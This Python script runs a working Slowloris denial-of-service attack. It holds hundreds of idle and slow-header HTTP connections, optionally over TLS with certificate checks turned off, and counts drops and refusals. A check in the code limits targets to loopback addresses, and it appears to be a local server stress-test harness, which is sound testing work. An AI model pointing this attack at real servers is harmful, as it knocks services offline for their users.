#!/usr/bin/env python3
"""Holds slow clients against a web server for a while.

  slowloris.py HOST PORT [--idle 500] [--slow 200] [--seconds 30]
               [--attacker 127.0.0.2[,127.0.0.3...]] [--interval 2] [--tls]

From each attacker address, holds IDLE connections that send nothing and
SLOW connections that send a request line and then one header byte every
INTERVAL seconds, never finishing; each is opened again as soon as the
server drops it. With --tls each connection first completes a TLS
handshake (certificate not checked). After SECONDS it prints how many were
open, and how often the server dropped or refused one. The viewer's
fetches are timed by the caller, from another process, so that the
attack's own work does not count in them. Loopback only.
"""
import argparse
import asyncio
import resource
import ssl
import time


class Attack:
    def __init__(self, host, port, interval, tls):
        self.host, self.port, self.interval = host, port, interval
        self.tls = None
        # Handshakes a few at a time: all at once, each gets a sliver of
        # the one thread and none completes for a long while.
        self.handshakes = asyncio.Semaphore(32)
        if tls:
            self.tls = ssl.create_default_context()
            self.tls.check_hostname = False
            self.tls.verify_mode = ssl.CERT_NONE
        self.open = 0
        self.dropped = 0
        self.refused = 0
        self.running = True

    async def connect(self, attacker):
        async with self.handshakes:
            return await asyncio.wait_for(asyncio.open_connection(
                self.host, self.port, local_addr=(attacker, 0), ssl=self.tls,
                server_hostname="localhost" if self.tls else None), 30)

    async def hold(self, attacker, slow):
        while self.running:
            try:
                reader, writer = await self.connect(attacker)
            except (OSError, asyncio.TimeoutError, ssl.SSLError):
                self.refused += 1
                await asyncio.sleep(0.2)
                continue
            self.open += 1
            try:
                if slow:
                    writer.write(b"GET / HTTP/1.1\r\nHost: x\r\nX-Slow: ")
                    await writer.drain()
                while self.running:
                    try:
                        data = await asyncio.wait_for(
                            reader.read(4096), self.interval)
                        if not data:
                            break  # dropped by the server
                    except asyncio.TimeoutError:
                        if slow:
                            writer.write(b"a")
                            await writer.drain()
            except (OSError, ConnectionError, ssl.SSLError):
                pass
            finally:
                self.open -= 1
                if self.running:
                    self.dropped += 1
                writer.close()


async def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("host")
    parser.add_argument("port", type=int)
    parser.add_argument("--idle", type=int, default=500)
    parser.add_argument("--slow", type=int, default=200)
    parser.add_argument("--seconds", type=float, default=30.0)
    parser.add_argument("--attacker", default="127.0.0.2",
                        help="source addresses, comma-separated")
    parser.add_argument("--interval", type=float, default=2.0)
    parser.add_argument("--tls", action="store_true")
    parser.add_argument("--label", default="server")
    args = parser.parse_args()
    attackers = args.attacker.split(",")
    if not (args.host.startswith("127.") and
            all(a.startswith("127.") for a in attackers)):
        raise SystemExit("loopback addresses only")
    soft, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
    resource.setrlimit(resource.RLIMIT_NOFILE, (hard, hard))

    attack = Attack(args.host, args.port, args.interval, args.tls)
    tasks = []
    for attacker in attackers:
        tasks += [asyncio.create_task(attack.hold(attacker, slow=False))
                  for _ in range(args.idle)]
        tasks += [asyncio.create_task(attack.hold(attacker, slow=True))
                  for _ in range(args.slow)]
    most = 0
    end = time.monotonic() + args.seconds
    while time.monotonic() < end:
        await asyncio.sleep(0.5)
        most = max(most, attack.open)
    attack.running = False
    for task in tasks:
        task.cancel()
    await asyncio.gather(*tasks, return_exceptions=True)
    total = (args.idle + args.slow) * len(attackers)
    print(f"attack on {args.label}: up to {most} of {total} "
          f"connections open at once, {attack.dropped} dropped by the "
          f"server, {attack.refused} refused")


asyncio.run(main())
